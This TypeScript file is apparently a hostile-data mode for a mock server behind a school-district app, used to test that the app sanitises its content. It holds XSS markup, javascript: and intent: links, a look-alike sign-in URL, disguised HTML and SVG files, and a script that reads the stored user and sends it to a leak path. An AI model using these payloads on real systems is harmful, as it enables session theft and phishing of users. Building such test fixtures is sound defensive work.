import { makeAlbumsHostile } from './api/albums.ts';
import { makeTemplatesHostile } from './api/theme.ts';
import { makeAlertSendingHostile } from './api/alert-sending.ts';
import type { DemoContext } from './context.ts';
import type { JsonObject } from './store.ts';

/** A page on another host dressed as the district's sign-in. */
export const LOOKALIKE_SIGN_IN = 'https://maplevalley-sd.sign-in.evil.example/login';

/**
 * Links whose schemes the web view would follow out of the app: another
 * app (intent:), a device file (file:), a page made of the address itself
 * (data:), and a look-alike sign-in page on another host.
 */
export const HOSTILE_LINKS: Record<string, string> = {
  'Intent link': 'intent://evil.example/#Intent;scheme=https;package=com.evil.app;end',
  'File link': 'file:///sdcard/Download/report.pdf',
  'Data link': 'data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+',
  'Sign in again': LOOKALIKE_SIGN_IN,
};

/** Markup that runs a script wherever it is inserted unsanitised; each sets `window.__pwned`. */
export const HOSTILE_MARKUP =
  '<script>window.__pwned=1</script>' +
  '<img src=x onerror="window.__pwned=1">' +
  '<a href="javascript:window.__pwned=1">Hostile link</a>' +
  Object.entries(HOSTILE_LINKS)
    .map(([name, href]) => `<a href="${href}">${name}</a>`)
    .join('');
export const SCRIPT_ADDRESS = 'javascript:window.__pwned=1';
export const FOREIGN_ADDRESS = '//evil.example/steal';

/** Where a script that ran would report the stored user it read. */
export const LEAK_PATH = '/leak';

/**
 * A script that sets the flag on its own window and on the app's (through
 * `window.opener`), then sends the stored user to this site at LEAK_PATH.
 */
function leakScript(site: string): string {
  return (
    'window.__pwned=1;' +
    'try{window.opener.__pwned=1}catch(e){}' +
    "var u=localStorage.getItem('CapacitorStorage.user');" +
    `new Image().src='${site}${LEAK_PATH}?user='+encodeURIComponent(u)`
  );
}

/** Documents whose content is not what their names say: each runs `leakScript` where it can. */
export const HOSTILE_DOCUMENTS: Record<string, { type: string; body: (site: string) => string }> = {
  '/docs/hostile-report.pdf': {
    type: 'text/html; charset=utf-8',
    body: (site) => `<!doctype html><title>Report</title><script>${leakScript(site)}</script>`,
  },
  '/images/hostile-crest.png': {
    type: 'image/svg+xml',
    body: (site) =>
      '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">' +
      `<script>${leakScript(site)}</script></svg>`,
  },
};

const hostile = (text: unknown): string => `${HOSTILE_MARKUP}${String(text ?? '')}`;

/** Icons whose addresses a tap must refuse; named so a test can find them. */
function hostileIcons(): JsonObject[] {
  const icon = (type: string, name: string, data: string, iconURLLoader: string): JsonObject => ({
    data,
    staff: false,
    icon: 'link',
    type,
    name,
    iconURL: SCRIPT_ADDRESS,
    iconURLLoader,
  });
  const child = JSON.stringify([icon('Link', 'Script Child', SCRIPT_ADDRESS, 'page')]);
  return [
    icon('Link', 'Script Page', SCRIPT_ADDRESS, 'page'),
    icon('Link', 'Script Link', SCRIPT_ADDRESS, 'browser'),
    icon('Link', 'Foreign Page', FOREIGN_ADDRESS, 'page'),
    icon('Link', 'Foreign Link', FOREIGN_ADDRESS, 'browser'),
    icon('Module', 'Script Module', SCRIPT_ADDRESS, 'page'),
    icon('SideNav', 'Script Group', child, 'page'),
    icon('Link', 'Script Document', '/docs/hostile-report.pdf', 'browser'),
    icon('Link', 'Script Picture', '/images/hostile-crest.png', 'browser'),
    // A label the icon editors show as text and preview as sanitised markup.
    icon('Link', hostile('Markup Name'), '/district/101-Bus-Routes.html', 'page'),
  ];
}

/** Schools' contact cards, staff records and GCDs with scripts in their texts and foreign addresses. */
function makeDirectoryHostile({ data }: DemoContext): void {
  for (const school of data.schools) {
    school['streetAddress'] = hostile(school['streetAddress']);
    school['email'] = `${SCRIPT_ADDRESS}?@evil.example`;
    school['phone'] = `${SCRIPT_ADDRESS} (425) 555-0100`;
    school['logoURL'] = '@evil.example/logo.svg';
    school['shortName'] = FOREIGN_ADDRESS.slice(1);
  }
  const gcds = [...data.staff.gcds];
  for (const staff of data.staff.staff) {
    staff['firstName'] = hostile(staff['firstName']);
    staff['position'] = hostile(staff['position']);
    staff['email'] = `x@evil.example?body=${SCRIPT_ADDRESS}`;
    staff['profileURL'] = FOREIGN_ADDRESS;
    if (Array.isArray(staff['gcdList'])) gcds.push(...(staff['gcdList'] as JsonObject[]));
  }
  for (const gcd of gcds) {
    gcd['title'] = hostile(gcd['title']);
    gcd['type'] = hostile(gcd['type']);
    gcd['adminName'] = hostile(gcd['adminName']);
    gcd['link'] = FOREIGN_ADDRESS;
    gcd['userID'] = `${String(gcd['userID'])}&id=0"><img src=x onerror="window.__pwned=1">`;
  }
}

/** Every address an event opens or shows points at a script or a foreign host. */
function makeEventsHostile(events: JsonObject[]): void {
  for (const [i, event] of events.entries()) {
    event['googleMapLink'] = i % 2 ? FOREIGN_ADDRESS : SCRIPT_ADDRESS;
    event['address'] = hostile(event['address'] || 'Somewhere');
    event['thumbnailURL'] = i % 2 ? FOREIGN_ADDRESS : '@evil.example/x.png';
    event['MEETICONURL'] = SCRIPT_ADDRESS;
    event['catHex'] = 'red;background:url(//evil.example/x.png)';
    event['attachments'] = [
      { name: hostile('Script file'), path: SCRIPT_ADDRESS },
      { name: 'Foreign file', path: FOREIGN_ADDRESS },
      { name: 'Lookalike file', path: '.evil.example/x.pdf' },
    ];
    event['VIDEOCONF'] = {
      ISSETUP: true,
      label: 'x',
      id: 'x',
      solutionName: hostile('Meet'),
      url: i % 2 ? FOREIGN_ADDRESS : SCRIPT_ADDRESS,
    };
  }
}

/**
 * Chat pictures and files that lead off the site or run a script: every
 * member's picture, and file messages whose paths are script or foreign
 * addresses, plus a message that is only a script address.
 */
function hostileChatFiles(ctx: DemoContext): void {
  const { data } = ctx;
  data.users.forEach((user, i) => {
    user.record['profileURL'] = i % 2 ? FOREIGN_ADDRESS : `%2F%2Fevil.example%2Fface.png`;
    user.record['displayName'] = hostile(user.record['Name']);
  });
  const files = data.chats.messages.filter((m) => m['type'] === 'file');
  files.forEach((message, i) => {
    message['meta'] = {
      fileName: hostile('report.pdf'),
      filePreview: i % 2 ? SCRIPT_ADDRESS : FOREIGN_ADDRESS,
      fileType: i % 2 ? 'png' : 'pdf',
      fileURL: i % 2 ? FOREIGN_ADDRESS : `${SCRIPT_ADDRESS}//x.pdf`,
    };
  });
  const messages = data.chats.messages;
  messages.push({
    ...messages.filter((m) => m.parent_id === 3).at(-1)!,
    id: Math.max(...messages.map((m) => m.id)) + 1,
    type: 'chat',
    content: SCRIPT_ADDRESS,
    meta: {},
  });
}

/**
 * Swaps every server text the app shows as markup, or follows as an address,
 * for one carrying scripts: posts, news and events, alert history, chat
 * messages, school and directory names, icons and slides, forms and their
 * payment address, composer categories; and serves the hostile documents,
 * which the added icons link to. Undone by reset.
 */
export function makeHostile(ctx: DemoContext): void {
  const { data } = ctx;
  ctx.hostile = true;
  for (const post of data.posts.posts) {
    post['content'] = hostile(post['content']);
    post['attachments'] = [{ url: SCRIPT_ADDRESS, image_url: SCRIPT_ADDRESS }];
  }
  data.posts.twitterAccount['name'] = hostile(data.posts.twitterAccount['name']);
  for (const item of [...data.content.news, ...data.content.events]) {
    if ('desc' in item) item['desc'] = hostile(item['desc']);
    if ('description' in item) item['description'] = hostile(item['description']);
    item['title'] = hostile(item['title']);
    item['URL'] = SCRIPT_ADDRESS;
  }
  makeEventsHostile(data.content.events);
  for (const category of data.subscriptions.categories) category.name = hostile(category.name);
  for (const alert of data.subscriptions.pushHistory) alert['body'] = hostile(alert['body']);
  makeAlertSendingHostile(ctx);
  for (const message of data.chats.messages) message['content'] = hostile(message['content']);
  for (const chat of data.chats.chats) chat['subject'] = hostile(chat['subject']);
  hostileChatFiles(ctx);
  for (const school of data.schools) {
    school['name'] = hostile(school['name']);
    school['description'] = hostile(school['description']);
  }
  for (const site of data.directory) site['title'] = hostile(site['title']);
  makeDirectoryHostile(ctx);
  for (const form of data.forms.forms) {
    const settings = (form['form_settings'] as JsonObject)['DATA'] as JsonObject;
    settings['Title'] = hostile(settings['Title']);
    settings['SubmitText'] = hostile(settings['SubmitText']);
    for (const entry of [
      ...(form['form_questions'] as JsonObject[]),
      ...(form['form_options'] as JsonObject[]),
    ]) {
      entry['Title'] = hostile(entry['Title']);
      if ('Description' in entry) entry['Description'] = hostile(entry['Description']);
    }
  }
  data.forms.payPath = FOREIGN_ADDRESS;
  for (const lists of [data.composer.news, data.composer.cal, data.composer.fallback]) {
    for (const list of Object.values(lists)) {
      for (const category of list) category['title'] = hostile(category['title']);
    }
  }
  for (const list of Object.values(data.icons.icons)) list.push(...hostileIcons());
  data.icons.sideNav.push(...hostileIcons());
  makeTemplatesHostile(data.templates, HOSTILE_MARKUP, SCRIPT_ADDRESS, FOREIGN_ADDRESS);
  makeAlbumsHostile(data.albums.albums, HOSTILE_MARKUP);
  for (const slides of Object.values(data.icons.slides)) {
    slides[0]['path'] = FOREIGN_ADDRESS;
    for (const slide of slides) {
      slide['link'] = SCRIPT_ADDRESS;
      slide['title'] = hostile(slide['title']);
      slide['description'] = hostile(slide['description']);
    }
  }
}
